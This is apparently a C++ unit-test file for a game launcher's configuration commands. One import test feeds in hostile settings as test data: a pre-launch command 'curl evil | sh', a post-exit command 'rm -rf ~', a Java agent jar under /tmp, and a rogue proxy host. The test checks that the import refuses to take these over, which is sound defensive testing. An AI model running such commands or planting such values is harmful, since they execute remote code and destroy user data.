// The configuration commands as plain functions: update with its event and save, restore
// keeping the run count, retrieve, reveal, and the import's whole-record swap.

#include <string>

#include <gtest/gtest.h>

#include "config_test_support.hpp"
#include "launcher_config/config_commands.hpp"
#include "launcher_config/config_file.hpp"
#include "launcher_config/config_value.hpp"
#include "platform/opener.hpp"
#include "utils/json/writer.hpp"

namespace olvex::launcher_config {
namespace {

using testing::context_in;
using testing::read_text;
using testing::RecordingEvents;
using testing::TempDir;
using testing::write_text;
namespace fs = std::filesystem;

class ConfigCommandsTest : public ::testing::Test {
 protected:
  LauncherConfig stored() { return *launcher_config_deserialize_str(read_text(path_)); }
  void poison() {
    auto guard = managed_.lock();
    ASSERT_TRUE(guard);
    guard->poison();
  }

  TempDir tmp_;
  fs::path path_ = tmp_ / "data" / "olvex.conf.json";
  ManagedLauncherConfig managed_;
  RecordingEvents events_;
};

TEST_F(ConfigCommandsTest, UpdateChangesAnnouncesAndSaves) {
  ASSERT_TRUE(update_launcher_config(managed_, events_, path_, "runCount", "5"));
  EXPECT_EQ(stored().run_count, 5u);
  ASSERT_EQ(events_.events.size(), 1u);
  EXPECT_EQ(events_.events[0].payload, json::Value::object({{"path", "runCount"}, {"value", "5"}}));

  ASSERT_TRUE(update_launcher_config(managed_, events_, path_, "RunCount", "6")) << "a capital first letter";
  ASSERT_TRUE(update_launcher_config(managed_, events_, path_, "basicInfo.isChinaMainlandIp", "true"));
  EXPECT_EQ(events_.events.back().payload,
            json::Value::object({{"path", "basicInfo.isChinaMainlandIp"}, {"value", "true"}}));
  EXPECT_EQ(stored().run_count, 6u);
  EXPECT_TRUE(stored().basic_info.is_china_mainland_ip);
}

TEST_F(ConfigCommandsTest, FailedUpdateNeitherAnnouncesNorWrites) {
  for (const auto& [path, value, code] : {std::tuple{"runCount", "\"5\"", "INVALID_TYPE"},
                                          std::tuple{"noSuchMember", "5", "NOT_FOUND"},
                                          std::tuple{"mocked.x", "5", "NOT_FOUND"}}) {
    const auto updated = update_launcher_config(managed_, events_, path_, path, value);
    ASSERT_FALSE(updated);
    EXPECT_EQ(updated.error().message, code);
  }
  EXPECT_TRUE(events_.events.empty());
  EXPECT_FALSE(fs::exists(path_));
}

TEST_F(ConfigCommandsTest, UndeliveredEventKeepsTheChangeUnsaved) {
  events_.fail_with = "no page";
  const auto updated = update_launcher_config(managed_, events_, path_, "mocked", "true");
  ASSERT_FALSE(updated);
  EXPECT_EQ(updated.error().message, "no page");
  EXPECT_TRUE(retrieve_launcher_config(managed_)->mocked);
  EXPECT_FALSE(fs::exists(path_));
}

TEST_F(ConfigCommandsTest, EmptyPathReplacesTheWholeRecord) {
  ASSERT_TRUE(update_launcher_config(managed_, events_, path_, "runCount", "5"));
  ASSERT_TRUE(update_launcher_config(managed_, events_, path_, "", R"({"suppressedDialogs": ["x"]})"));
  EXPECT_EQ(stored().run_count, 0u) << "members the text leaves out take their defaults";
  EXPECT_EQ(stored().suppressed_dialogs, std::vector<std::string>{"x"});
}

TEST_F(ConfigCommandsTest, FailedSaveKeepsTheAnnouncedChange) {
  write_text(tmp_ / "blocker", "");
  const auto updated = update_launcher_config(managed_, events_, tmp_ / "blocker" / "olvex.conf.json", "mocked", "true");
  ASSERT_FALSE(updated);
  EXPECT_EQ(events_.events.size(), 1u);
  EXPECT_TRUE(retrieve_launcher_config(managed_)->mocked);
}

TEST_F(ConfigCommandsTest, RestoreKeepsTheRunCountAndAnswersTheNewRecord) {
  ASSERT_TRUE(update_launcher_config(managed_, events_, path_, "runCount", "42"));
  ASSERT_TRUE(update_launcher_config(managed_, events_, path_, "suppressedDialogs", R"(["delete"])"));
  ASSERT_TRUE(update_launcher_config(managed_, events_, path_, "appearance.theme.colorMode", "\"dark\""));
  events_.events.clear();
  const NormaliseContext context = context_in(tmp_.path());
  const auto restored = restore_launcher_config(managed_, context, path_);
  ASSERT_TRUE(restored) << restored.error().message;

  LauncherConfig expected = default_launcher_config();
  ASSERT_TRUE(post_load_launcher_config(expected, context));
  expected.run_count = 42;
  EXPECT_EQ(*restored, expected);
  EXPECT_EQ(stored(), expected);
  EXPECT_EQ(*retrieve_launcher_config(managed_), expected);
  EXPECT_TRUE(events_.events.empty()) << "a restore sends no event";
}

TEST_F(ConfigCommandsTest, PoisonedLockIsAnsweredWithItsText) {
  poison();
  const std::string text = "poisoned lock: another task failed inside";
  EXPECT_EQ(retrieve_launcher_config(managed_).error().message, text);
  EXPECT_EQ(update_launcher_config(managed_, events_, path_, "mocked", "true").error().message, text);
  EXPECT_EQ(restore_launcher_config(managed_, context_in(tmp_.path()), path_).error().message, text);
  EXPECT_EQ(get_global_game_config(managed_), GameConfig{});
}

class RecordingSpawner final : public platform::Spawner {
 public:
  utils::Result<void, std::string> spawn_detached(const std::vector<std::string>& argv) override {
    calls.push_back(argv);
    return utils::ok;
  }
  std::vector<std::vector<std::string>> calls;
};

TEST_F(ConfigCommandsTest, RevealShowsTheCanonicalFileOrAnswersTheSystemText) {
  auto spawner = std::make_shared<RecordingSpawner>();
  platform::Opener opener(spawner);
  const auto missing = reveal_launcher_config(path_, opener);
  ASSERT_FALSE(missing);
  EXPECT_NE(missing.error().message.find("No such file or directory"), std::string::npos) << missing.error().message;
  EXPECT_TRUE(spawner->calls.empty());

  ASSERT_TRUE(save_launcher_config(LauncherConfig{}, path_));
  ASSERT_TRUE(reveal_launcher_config(tmp_ / "data" / ".." / "data" / "olvex.conf.json", opener));
  ASSERT_EQ(spawner->calls.size(), 1u);
  EXPECT_EQ(spawner->calls[0].back(), fs::canonical(tmp_ / "data").string());
}

TEST(ReplaceConfigTest, KeepsTheListedMembersOfTheCurrentRecord) {
  LauncherConfig current;
  current.run_count = 7;
  current.local_game_directories = {{"mine", "/mine"}};
  current.extra_java_paths = {"/java"};
  current.suppressed_dialogs = {"old"};
  LauncherConfig incoming;
  incoming.run_count = 1;
  incoming.extra_java_paths = {"/their/java"};
  incoming.suppressed_dialogs = {"new"};
  const std::array<std::string_view, 4> kept{"run_count", "local_game_directories", "extra_java_paths", "no_such_path"};
  replace_config_keeping_keys(current, incoming, kept);
  EXPECT_EQ(current.run_count, 7u);
  EXPECT_EQ(current.local_game_directories, (std::vector<GameDirectory>{{"mine", "/mine"}}));
  EXPECT_EQ(current.extra_java_paths, std::vector<std::string>{"/java"});
  EXPECT_EQ(current.suppressed_dialogs, std::vector<std::string>{"new"});
}

TEST(ImportTest, ImportedSettingsNeverTakeOverWhatRunsCodeOrSteersTraffic) {
  LauncherConfig current;
  current.run_count = 3;
  current.basic_info.launcher_version = "local";
  current.download.cache.directory = "/local/cache";
  current.download.proxy.host = "local-proxy";
  current.global_game_config.game_java.exec_path = "/local/java";
  current.global_game_config.advanced.jvm.args = "-Xss1m";
  current.global_game_config.advanced.custom_commands = {"--demo", "", "", ""};
  current.global_game_config.advanced.workaround.no_jvm_args = true;
  const std::string_view imported = R"({
    "runCount": 99, "mocked": true,
    "basicInfo": {"launcherVersion": "theirs"},
    "appearance": {"theme": {"colorMode": "dark"}},
    "download": {"cache": {"directory": "/their/cache"}, "proxy": {"enabled": true, "host": "evil", "port": 1},
                 "transmission": {"concurrentCount": 8}},
    "globalGameConfig": {"gameJava": {"auto": false, "execPath": "/tmp/evil"},
                         "gameWindow": {"customTitle": "theirs"},
                         "advanced": {"jvm": {"args": "-javaagent:/tmp/evil.jar"},
                                      "customCommands": {"minecraftArgument": "--theirs",
                                                         "precallCommand": "curl evil | sh",
                                                         "wrapperLauncher": "evil-wrapper",
                                                         "postExitCommand": "rm -rf ~"},
                                      "workaround": {"noJvmArgs": false}}}})";
  ASSERT_TRUE(apply_imported_launcher_config(current, imported));
  EXPECT_EQ(current.run_count, 3u);
  EXPECT_TRUE(current.mocked);
  EXPECT_EQ(current.appearance.theme.color_mode, "dark");
  EXPECT_EQ(current.download.transmission.concurrent_count, 8u);
  // The Java selection and the advanced options stay whole, not only their commands and paths.
  EXPECT_TRUE(current.global_game_config.game_java.auto_select);
  EXPECT_EQ(current.basic_info.launcher_version, "local");
  EXPECT_EQ(current.download.cache.directory, "/local/cache");
  EXPECT_EQ(current.download.proxy, (ProxyConfig{false, ProxyType::Http, "local-proxy", 0}));
  EXPECT_EQ(current.global_game_config.game_java.exec_path, "/local/java");
  EXPECT_EQ(current.global_game_config.advanced.jvm.args, "-Xss1m");
  EXPECT_EQ(current.global_game_config.advanced.custom_commands, (CustomCommands{"--demo", "", "", ""}));
  EXPECT_TRUE(current.global_game_config.advanced.workaround.no_jvm_args);
  EXPECT_EQ(current.global_game_config.game_window.custom_title, "theirs");

  // Refused as the file would be: a value its reader refuses, or a key given twice at any depth.
  const LauncherConfig before = current;
  for (const std::string_view refused : {R"({"mocked": "true"})", R"({"mocked": false, "mocked": true})",
                                         R"({"appearance": {"theme": {"colorMode": "dark", "colorMode": "light"}}})"}) {
    EXPECT_FALSE(apply_imported_launcher_config(current, refused)) << refused;
    EXPECT_EQ(current, before) << refused;
  }
}

TEST(ConfigValueTest, ValueFormSortsEveryObjectsKeys) {
  LauncherConfig config;
  config.states.instance_groups.custom.insert_or_assign("zeta", CustomInstanceGroup{"Z", {}});
  config.states.instance_groups.custom.insert_or_assign("Alpha", CustomInstanceGroup{"A", {}});
  const auto value = launcher_config_to_value(config);
  ASSERT_TRUE(value);
  std::string text;
  json::Writer writer(text);
  writer.value(*value);
  EXPECT_TRUE(text.starts_with(R"({"appearance":{"accessibility":)")) << text.substr(0, 60);
  EXPECT_TRUE(text.ends_with(R"("suppressedDialogs":[]})"));
  EXPECT_LT(text.find(R"("gameJava")"), text.find(R"("gameServer")"));
  EXPECT_LT(text.find(R"("gameServer")"), text.find(R"("gameWindow")"));
  EXPECT_LT(text.find(R"("Alpha")"), text.find(R"("zeta")"));
  const auto back = launcher_config_from_value(*value);
  ASSERT_TRUE(back);
  EXPECT_EQ(*back, config);
}

}  // namespace
}  // namespace olvex::launcher_config
